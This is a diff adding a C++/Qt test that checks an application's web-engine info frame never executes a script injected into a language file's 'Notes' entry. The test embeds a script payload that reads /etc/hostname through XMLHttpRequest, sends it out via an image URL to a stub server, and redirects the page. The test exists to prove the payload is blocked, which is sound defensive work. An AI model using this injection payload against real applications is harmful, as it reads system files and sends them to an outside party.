@@ -8,7 +8,9 @@
 
 #include <QFile>
 #include <QFileInfo>
+#include <QSignalSpy>
 #include <QTabWidget>
+#include <QWebEngineView>
 
 #include <cstdlib>
 #include <filesystem>
@@ -21,6 +23,7 @@
 #include "desktop/views/BrowserFrame.h"
 #include "gui/ole_bridge.h"
 #include "tests/desktop/desktop_fixture.h"
+#include "tests/desktop/http_stub_server.h"
 #include "tests/desktop/stub_dispatch.h"
 #include "tests/e2e/engine_fixture.h"
 
@@ -176,6 +179,36 @@ TEST_F(InfoFrameTest, APageThatCannotBeWrittenIsLeftOutQuietly) {
     record_.contentLevel = 0;
     EXPECT_THROW(frame().SetLanguage("lexmon5xml.languages", "/books.xml", "other"),
                  std::exception);
+}
+
+// A language file's information is shown, never run: a script in an entry neither reads a file
+// of the machine nor sends anything anywhere, and the page stays the one the tab wrote.
+TEST_F(InfoFrameTest, AScriptInTheLanguagesInformationNeverRuns) {
+    parlan::testing::HttpStubServer server;
+    const std::string script =
+        "&lt;script&gt;document.title='ran';var x=new XMLHttpRequest();"
+        "try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
+        "new Image().src='" +
+        server.Url().toString().toStdString() +
+        "/?'+encodeURIComponent(x.responseText);location.href='" +
+        server.Url().toString().toStdString() + "/away';&lt;/script&gt;";
+    const fs::path file =
+        define("script.xml", "<name>Sc</name><code>scr</code><extrainfo><item name=\"Notes\">" +
+                                 script + "</item></extrainfo>");
+    select(file, 2);
+    ASSERT_TRUE(frame().browserframe1->UsesWebEngine());
+    frame().show();
+    QSignalSpy shown(frame().browserframe1, &Tbrowserframe::PageShown);
+    frame().SetLanguage("lexmon5xml.languages", QString::fromStdString(file.string()), "scr");
+    ASSERT_TRUE(readBytes(page_).contains("<script>")) << "the script reaches the page";
+    ASSERT_TRUE(shown.wait(20000));
+    QSignalSpy requests(&server, &parlan::testing::HttpStubServer::requestReceived);
+    requests.wait(1500);
+    EXPECT_TRUE(server.targets.empty()) << server.targets.front().toStdString();
+    QWebEngineView* view = frame().browserframe1->WebView();
+    ASSERT_NE(view, nullptr);
+    EXPECT_EQ(view->title(), "Sc");
+    EXPECT_EQ(view->url(), QUrl::fromLocalFile(page_));
 }
 
 TEST_F(InfoFrameTest, TheInfoTabOfTheMainWindowDescribesEachSample) {
